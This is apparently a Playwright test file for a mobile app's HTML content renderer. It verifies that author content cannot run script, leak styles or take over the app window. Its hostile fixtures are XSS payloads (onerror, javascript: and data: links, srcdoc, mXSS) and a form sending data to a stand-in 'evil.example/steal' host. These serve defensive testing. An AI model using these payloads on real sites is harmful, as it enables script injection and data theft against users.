// Author HTML through the content renderer of a development build (window.__playerContent):
// nothing in it may run script, and its links navigate.
import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import { openPhone, startPlayer } from './harness.mjs';

/**
 * One player serves all the tests of this file. Changes to window made by a test stay in that
 * test's own page.
 */
let player;
before(async () => {
  player = await startPlayer();
});
after(async () => {
  await player?.close();
});

/** An embedded player: it runs its script and reports what it may do; at "/escape" it tries to take the app's window. */
const VIDEO_PLAYER = `<!doctype html><video muted></video><script>
  window.report = {
    ran: true,
    features: ['autoplay', 'fullscreen', 'encrypted-media', 'picture-in-picture', 'camera', 'geolocation'].filter((f) => document.featurePolicy.allowsFeature(f)),
  };
  if (location.pathname.endsWith('/escape')) {
    try {
      top.location.href = 'https://evil.example/framed';
    } catch (refusal) {
      window.report.refused = refusal.name;
    }
  }
</script>`;

/**
 * The page's own id is 9012, but the link in the content names 12, the id of the instance inside
 * it.
 */
const ALBUM_TESSEL = {
  id: 9012,
  name: 'Fotos do evento',
  type: { superClass: 'm-album' },
  tessels: [{ instance: { id: 12 }, type: { superClass: 'm-album', url: 'media/album' } }],
};

/** The demo app, with an album tessel 12 added to its pages. */
async function openApp(browser) {
  const phone = await openPhone(browser);
  // Collects the text of any alert. Once a listener is set, Playwright no longer closes dialogs by
  // itself, and the page would hang if they were not dismissed here.
  const dialogs = [];
  phone.page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // Matches any app id, and is set before page.goto so the app starts with the album page already
  // in its definition.
  await phone.page.route(/\/applications\/\d+\.json/, async (route) => {
    const response = await route.fetch();
    const def = await response.json();
    // The album goes last, so the demo's own pages keep their positions.
    await route.fulfill({ response, json: { ...def, pages: [...def.pages, ALBUM_TESSEL] } });
  });
  // Requests are noted when they are issued, even if a route answers them. A form sent to the
  // foreign host or an imported stylesheet therefore shows up here.
  const foreignRequests = [];
  phone.page.on('request', (request) => {
    if (/evil\.example|\/leak\.css/.test(request.url())) foreignRequests.push(request.url());
  });
  // Set on the context because a link may open a new window, which a route on the page would not
  // cover. It also keeps the test off the real network.
  await phone.context.route(/^https:\/\/(evil|example)\.(example|org)\//, (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }));
  await phone.page.route('https://www.video.example/**', (route) => route.fulfill({ contentType: 'text/html', body: VIDEO_PLAYER }));
  await phone.page.goto(`${player.url}/`);
  // Both conditions matter: the definition must hold the album page, and the content probe must be
  // there for showContent. Pages without tessels are passed over by the optional chain.
  await phone.page.waitForFunction(() =>
    window.__playerState?.state.app.appDef?.pages.some((p) => p.tessels?.[0]?.instance.id === 12) && window.__playerContent,
  );
  return { ...phone, dialogs, foreignRequests };
}

/** Replaces window.open by a recorder of its calls (window.__opened). */
async function recordWindowOpens(page) {
  // Lasts only as long as the current document, so call it after the app has loaded and before the
  // tap. Returning null matches what window.open gives for a window opened with noopener.
  await page.evaluate(() => {
    window.__opened = [];
    window.open = (...args) => {
      window.__opened.push(args);
      return null;
    };
  });
}

/**
 * The html is passed as an argument, so its quotes and script tags need no escaping. The returned
 * locator looks the element up again at each use.
 */
async function showContent(page, html) {
  await page.evaluate((content) => window.__playerContent.show(content), html);
  return page.getByTestId('content-preview');
}

/** Each way out of the content that style blocks once had; every rule names a class the probe outside carries. */
const HOSTILE_STYLES = [
  '<style>.leak-plain{color:rgb(255, 0, 0)}</style>',
  "<style type='text/css'>.leak-quoted{color:rgb(255, 0, 0)}</style>",
  '<style type="text/css">.lt::after{content:"<"} .leak-lt{color:rgb(255, 0, 0)}</style>',
  '<style type="text/css">.scoped-list, .leak-list, ion-app{color:rgb(255, 0, 0); outline:3px solid rgb(255, 0, 0)}</style>',
  '<style type="text/css">:root{--author-accent:rgb(0, 0, 255); --ion-background-color:rgb(255, 0, 0)} html body{letter-spacing:3px}</style>',
  '<style type="text/css">@media (min-width: 1px){.scoped-media, .leak-media{color:rgb(255, 0, 0)} @supports (display: grid){.leak-deep{color:rgb(255, 0, 0)}}}</style>',
  '<style>.scoped-nest{ & .leak-nest{color:rgb(255, 0, 0)} :not(&){text-decoration:underline} } body{ .in-body{color:rgb(0, 128, 0)} }</style>',
  '<style>@import url("/leak.css"); .leak-import{color:rgb(255, 0, 0)}</style>',
  '<svg width="0" height="0"><style>.leak-svg{color:rgb(255, 0, 0)}</style></svg>',
];

/**
 * Put on a paragraph outside the content. When a style block with a new class is added, the class
 * must be added here too, or the probe cannot notice that rule leaking.
 */
const OUTSIDE_PROBE = 'scoped-a scoped-list scoped-media scoped-nest in-body leak-plain leak-quoted leak-lt leak-list leak-media leak-deep leak-nest leak-import leak-svg';

/**
 * Every alert has its own text, so an entry in dialogs tells which piece ran. The ids mark
 * elements that the test reaches for.
 */
const HOSTILE = [
  '<img id="img-error" src="x" onerror="alert(\'img onerror\')">',
  '<svg id="svg-load" onload="alert(\'svg onload\')"><circle r="4"/></svg>',
  '<a id="js-link" href="javascript:alert(\'javascript link\')">js link</a>',
  '<iframe id="srcdoc-frame" srcdoc="<script>parent.alert(\'srcdoc\')</script>"></iframe>',
  '<script>alert("script")</script>',
  '<a id="data-link" href="data:text/html,<script>alert(\'data link\')</script>">data link</a>',
  '<style>p{}</style><img src="x" onerror="alert(\'after style\')">',
  '<style></style><img src=x onerror=alert("closed style")></style>',
  '<div id="handlers" onclick="alert(\'onclick\')" onmouseover="alert(\'hover\')">hover me</div>',
  '<iframe id="js-frame" src="javascript:alert(\'frame\')"></iframe>',
  '<form id="evil-form" action="https://evil.example/steal" method="get" target="_top"><input id="evil-input" name="q" value="x"><button id="evil-submit" type="submit"><b id="send-label">Send</b></button></form>',
  '<button id="evil-formaction" formaction="https://evil.example/steal"><b id="go-label">Go</b></button>',
  '<iframe id="escape-frame" src="https://www.video.example/embed/escape"></iframe>',
  '<a id="pic-link" href="https://example.org/pic"><img id="pic" width="24" height="24" src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=="></a>',
  ...HOSTILE_STYLES,
  // left open, it swallows what follows: keep it last
  '<math><mtext><table><mglyph><style><img src=x onerror=alert("mxss")>',
].join('\n');

/**
 * What must survive the renderer. The video frame deliberately asks for camera and geolocation
 * too, which the test expects to be taken from its allow list.
 */
const WANTED = [
  '<style type="text/css">.scoped-a{color:rgb(255, 0, 0)}</style>',
  '<p class="scoped-a" id="scoped">red inside</p>',
  '<p style="font-weight:700" id="styled">bold</p>',
  '<p class="scoped-list" id="scoped-list">listed</p><p class="scoped-media" id="scoped-media">media</p>',
  '<p class="uses-accent" id="accent" style="color:var(--author-accent)">accent</p>',
  '<div class="scoped-nest"><p class="leak-nest" id="nested">nested</p><p class="in-body" id="in-body">in body</p></div>',
  '<iframe id="video" src="https://www.video.example/embed/xyz" allow="autoplay; camera; geolocation; encrypted-media; picture-in-picture" allowfullscreen></iframe>',
  '<a id="open-link" href="#" onclick="window.open(\'https://example.org/open\', \'_system\')">open</a>',
  '<a id="tessel-link" href="#" data-tessel="12/34">see the photo</a>',
  '<a id="out-link" href="https://example.org/menu" target="_system">menu</a>',
  '<a id="img-link" href="https://example.org/photo"><img id="linked-img" alt="foto" width="80" height="40" style="display:block;background:#ccc"></a>',
].join('\n');

/** Every computed style of the app's own elements and of a probe outside the content that carries each author class. */
async function outsideStyles(page) {
  // The first call creates the probe and later calls reuse it, so two results describe the same
  // elements and can be compared whole. An element that is absent reads as null both times.
  return page.evaluate((probeClasses) => {
    let probe = document.getElementById('outside-probe');
    if (!probe) {
      probe = document.createElement('p');
      probe.id = 'outside-probe';
      probe.className = probeClasses;
      probe.textContent = 'outside';
      document.body.prepend(probe);
    }
    const read = (element) => {
      const style = getComputedStyle(element);
      // Going through a computed style does not list custom properties, so the two that the
      // author's styles set are named by hand.
      return Object.fromEntries([...style, '--ion-background-color', '--author-accent'].map((name) => [name, style.getPropertyValue(name)]));
    };
    return Object.fromEntries(
      ['html', 'body', 'ion-app', 'ion-header', 'ion-toolbar', '#outside-probe'].map((selector) => {
        const element = document.querySelector(selector);
        return [selector, element && read(element)];
      }),
    );
  }, OUTSIDE_PROBE);
}

/** The embedded player's frame at this address once its script has reported. */
async function playerFrame(page, url) {
  // Polls because a frame can exist before its script has run. Reading a frame in the middle of a
  // navigation may fail, and the catch turns that into another try.
  for (;;) {
    const frame = page.frames().find((f) => f.url() === url);
    if (frame && (await frame.evaluate(() => !!window.report).catch(() => false))) return frame;
    await page.waitForTimeout(50);
  }
}

test('hostile author content runs no script, changes no style outside it and never moves the app window', async () => {
  const { page, errors, context, dialogs, foreignRequests } = await openApp(player.browser);
  // Taken before any content is shown, since it is the measure for the comparison afterwards.
  const before = await outsideStyles(page);
  const address = page.url();
  // The wanted part goes first: the last hostile piece is left open and swallows what follows it.
  const preview = await showContent(page, WANTED + HOSTILE);
  await preview.locator('#tessel-link').waitFor();

  // The element has a handler for the pointer and one for the click, so both are tried.
  await preview.locator('#handlers').hover();
  await preview.locator('#handlers').click();
  await preview.locator('#js-link').click();
  // A click that cannot be completed is accepted here. What counts is that no alert and no
  // navigation follow.
  await preview.locator('#data-link').click().catch(() => undefined);
  // The label sits inside a submit button. The form and button are expected to be gone while their
  // text stays, so the click must still find the label and send nothing.
  await preview.locator('#send-label').click();
  await preview.locator('#go-label').click();
  // The wait starts together with the click, or a window that opens at once could be missed. This
  // link leads outside and is meant to open.
  const [popup] = await Promise.all([context.waitForEvent('page'), preview.locator('#pic').click()]);
  await popup.waitForURL('https://example.org/pic');
  const video = await playerFrame(page, 'https://www.video.example/embed/xyz');
  // This player tries to take the top window as it loads. Waiting for its report makes sure that
  // the try is over before the address is compared.
  const escape = await playerFrame(page, 'https://www.video.example/embed/escape');
  // The checks that follow expect nothing to have happened, so late handlers and requests get time
  // to show themselves.
  await page.waitForTimeout(500);
  await page.screenshot({ path: 'test-results/content-hostile.png' });
  assert.deepEqual(dialogs, []);
  assert.equal(page.url(), address);
  assert.deepEqual(foreignRequests, []);

  // Looks at the rendered elements themselves, so it also finds leftovers that did not happen to
  // fire during the clicks.
  const leftovers = await preview.evaluate((box) => ({
    handlers: [...box.querySelectorAll('*')].flatMap((el) => el.getAttributeNames().filter((n) => /^on/i.test(n))),
    scripts: box.querySelectorAll('script').length,
    forms: box.querySelectorAll('form, input, button, select, textarea').length,
    frames: [...box.querySelectorAll('iframe')].map((f) => [f.getAttribute('src'), f.getAttribute('allow'), f.sandbox.contains('allow-top-navigation')]),
    srcdoc: box.querySelectorAll('[srcdoc]').length,
    dangerousLinks: [...box.querySelectorAll('[href]')].map((a) => a.getAttribute('href')).filter((h) => /^\s*(javascript|data):/i.test(h)),
  }));
  // Two frames remain, in document order; those with srcdoc or a javascript address are gone. Of
  // the video's five requested features three are left, and the last false says that its sandbox
  // does not allow moving the top window.
  assert.deepEqual(leftovers, {
    handlers: [],
    scripts: 0,
    forms: 0,
    frames: [
      ['https://www.video.example/embed/xyz', 'autoplay; encrypted-media; picture-in-picture', false],
      ['https://www.video.example/embed/escape', null, false],
    ],
    srcdoc: 0,
    dangerousLinks: [],
  });
  // the player in the frame still runs, with the features a video needs and no others
  assert.deepEqual(await video.evaluate(() => window.report), {
    ran: true,
    features: ['autoplay', 'fullscreen', 'encrypted-media', 'picture-in-picture'],
  });

  // The embedded script caught the browser's refusal and stored its name, which proves that the
  // try was made and blocked.
  assert.equal((await escape.evaluate(() => window.report)).refused, 'SecurityError');

  // the author's rules reach only inside the rendered content, where they all apply
  assert.deepEqual(await outsideStyles(page), before);
  // The counterpart of the outside check: dropping all author styles would pass that one but fail
  // here.
  const inside = await preview.evaluate((box) => {
    const style = (selector) => getComputedStyle(box.querySelector(selector));
    return {
      classRule: style('#scoped').color,
      listRule: style('#scoped-list').color,
      mediaRule: style('#scoped-media').color,
      rootVariable: style('#accent').color,
      nestedRule: style('#nested').color,
      nestedInPageRoot: style('#in-body').color,
      bodyRule: getComputedStyle(box).letterSpacing,
      inlineStyle: style('#styled').fontWeight,
    };
  });
  // Rules for :root and body must act on the rendered box as if it were the page. The accent set
  // on :root turns the text blue, and the 3px spacing for body lands on the box itself.
  assert.deepEqual(inside, {
    classRule: 'rgb(255, 0, 0)',
    listRule: 'rgb(255, 0, 0)',
    mediaRule: 'rgb(255, 0, 0)',
    rootVariable: 'rgb(0, 0, 255)',
    nestedRule: 'rgb(255, 0, 0)',
    nestedInPageRoot: 'rgb(0, 128, 0)',
    bodyRule: '3px',
    inlineStyle: '700',
  });
  // the sandbox says in the console that it refused the frame's try at the app's window
  assert.deepEqual(errors.filter((e) => !/allow-top-navigation/.test(e)), []);
  await context.close();
});

test('a tap on a tessel link in content pushes its page with the tessel and item ids', async () => {
  const { page, errors, context } = await openApp(player.browser);
  const preview = await showContent(page, WANTED);
  await preview.locator('#tessel-link').click();
  // Attached is enough, because this only has to show that the page was pushed.
  await page.locator('page-tessels-album-detail').waitFor({ state: 'attached' });
  // Read from the active view of the nav, so it checks what the page was handed and not just what
  // the address says.
  const params = await page.evaluate(async () => {
    const view = await document.querySelector('ion-nav').getActive();
    return view.params.params;
  });
  // The link's value 12/34 is split in two. The first part arrives as a number and the second
  // stays text, and the strict comparison tells them apart.
  assert.equal(params.tesselId, 12);
  assert.equal(params.itemId, '34');
  await page.waitForFunction(() => location.hash === '#/album/12/detail/34');
  // The demo has no album 12: the photo page's own loads fail, and say so.
  assert.deepEqual(errors.filter((e) => !/404|did not load|12/.test(e)), []);
  await context.close();
});

test('an outside link opens in a new window without a handle on the app', async () => {
  const { page, errors, context } = await openApp(player.browser);
  // The recorder must be in place before the taps. With it no real window opens, and the exact
  // arguments can be compared.
  await recordWindowOpens(page);
  const preview = await showContent(page, WANTED);
  await preview.locator('#out-link').click();
  // the editor's script link: a plain link now, its handler gone
  await preview.locator('#open-link').click();
  // Both taps must have been recorded before the list is read, and they are compared in the order
  // they were made.
  await page.waitForFunction(() => window.__opened.length === 2);
  assert.deepEqual(await page.evaluate(() => window.__opened), [
    ['https://example.org/menu', '_blank', 'noopener'],
    ['https://example.org/open', '_blank', 'noopener'],
  ]);
  // The outside address must not have loaded in the app's own window.
  assert.equal(new URL(page.url()).origin, player.url);
  assert.deepEqual(errors, []);
  await context.close();
});

test('a tap on an image inside an outside link keeps the player loaded and opens the link', async () => {
  const { page, errors, context } = await openApp(player.browser);
  await recordWindowOpens(page);
  // A mark on this document's window. Any reload or navigation to another document would lose it,
  // even one that ends at the same address.
  await page.evaluate(() => (window.__sameDocument = true));
  const preview = await showContent(page, WANTED);
  // The event's target is the image and not the link, so the link has to be found from the element
  // around it.
  await preview.locator('#linked-img').click();
  await page.waitForFunction(() => window.__opened.length === 1);
  assert.deepEqual(await page.evaluate(() => window.__opened), [['https://example.org/photo', '_blank', 'noopener']]);
  assert.equal(new URL(page.url()).origin, player.url);
  // Catches what the origin check above cannot see: the app having been reloaded at its own
  // address.
  assert.ok(await page.evaluate(() => window.__sameDocument === true), 'the player was taken away');
  assert.deepEqual(errors, []);
  await context.close();
});
